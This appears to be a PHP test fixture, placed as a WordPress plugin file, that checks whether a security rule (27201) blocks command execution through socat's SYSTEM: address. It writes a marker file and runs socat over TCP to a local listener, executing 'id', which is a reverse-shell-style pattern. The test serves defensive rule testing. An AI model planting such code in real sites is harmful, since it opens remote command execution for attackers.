<?php
// at: www/wp-content/plugins/tools/socat.php
// expect: 27201 blocked
// effect: scratch/cmd-socat
$site = preg_replace("~/www/.*~s", "/www", __FILE__);
$scratch = dirname($site) . "/scratch";
$port = (int)@file_get_contents(dirname($site) . "/listener.port");
// socat's SYSTEM: address (27001 knows exec: only).
system("echo ran > $scratch/cmd-socat; socat TCP:127.0.0.1:$port SYSTEM:id 2>/dev/null");
echo "RAN\n";
